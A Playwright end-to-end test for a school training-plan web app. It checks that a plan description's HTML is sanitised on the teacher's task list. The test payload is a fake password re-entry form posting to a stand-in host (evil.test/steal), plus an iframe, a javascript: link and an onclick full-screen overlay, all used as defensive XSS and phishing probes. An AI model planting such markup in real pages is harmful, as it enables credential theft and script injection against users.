/*
 * Plants one HTML description through the admin API, then opens the task list as the teacher and
 * checks what the plan's card makes of it. The API helper is built from the signed-in page, so
 * signing in comes first. The plan has to exist before the list screen is opened, and its name
 * ties the two halves together.
 */
import { adminApiOf } from '../support/adminApi'
import { expect, test } from '../support/fixtures'
import { button, expectScreen, signIn, snap } from '../support/journey'

// A description that tries to pass for the app's own sign-in form, beside what a plan may hold.
const FAKE_FORM =
  '<p>登录已过期</p><form action="https://evil.test/steal"><p>请重新输入密码</p>' +
  '<input type="password" name="pw"><select><option>一班</option></select><textarea>备注</textarea>' +
  '<button type="submit">确定</button></form>' +
  '<iframe src="https://evil.test"></iframe><svg><text>图</text></svg>' +
  '<a href="javascript:alert(1)">脚本链接</a> <a href="https://www.example.test/guide">讲解指南</a>' +
  '<p onclick="alert(1)" style="position:fixed;inset:0">全屏遮罩</p><img src="/static/none.png" alt="景点" width="40" height="30">'

test('a plan description keeps its text, lists, links and pictures and loses every control', async ({ page }) => {
  // The timestamp sets this plan apart from plans already in the data, so the exact-name lookup
  // below cannot land on another card.
  const planName = `富文本实训${Date.now()}`
  const dialogs: string[] = []
  // Playwright dismisses dialogs by itself only while nobody listens; with this listener the page
  // would hang on an alert unless it is dismissed here.
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message())
    void dialog.dismiss()
  })
  await signIn(page)
  const api = await adminApiOf(page)
  const classes = await api.post('/admin/sc/findSchoolClassListPage', { currentPage: 1, pageSize: 100 }, { state: 1 })
  const created = await api.post(
    '/admin/plan/createTrainPlan',
    {},
    {
      planName,
      spotCheck: 2,
      classId: String(classes.pageInfo?.list[0]?.classId),
      model: 'date',
      startTime: '2025-05-01 00:00:00',
      endTime: '2025-05-20 00:00:00',
      answerRate: 0,
      info: FAKE_FORM,
    },
  )
  expect(created.ok, `the plan should be created: ${created.message}`).toBe(true)

  await button(page, '任务管理').click()
  await expectScreen(page, 'pages/taskMange/taskMange', '任务管理')
  const card = page.getByRole('article', { name: planName, exact: true }).filter({ visible: true })
  await card.scrollIntoViewIfNeeded()
  const info = card.locator('.plan-card__info')
  await expect(info).toContainText('请重新输入密码')
  // A count of zero also holds for a card that has not rendered yet, so the text check has to come
  // before it.
  await expect(info.locator('form, input, select, textarea, button, iframe, svg, [onclick], [style]')).toHaveCount(0)
  // The button goes together with its label, while the paragraph from the same form stayed.
  await expect(info).not.toContainText('确定')
  await expect(info.getByRole('link', { name: '讲解指南' })).toHaveAttribute('rel', 'noopener noreferrer')
  await expect(info.getByRole('link', { name: '讲解指南' })).toHaveAttribute('target', '_blank')
  // The words of the script link stay readable; what goes is the address.
  await expect(info.getByText('脚本链接')).not.toHaveAttribute('href')
  await expect(info.getByRole('img', { name: '景点' })).toHaveAttribute('width', '40')
  await snap(page, '96-plan-rich-text-controls-dropped')
  expect(dialogs).toEqual([])
})
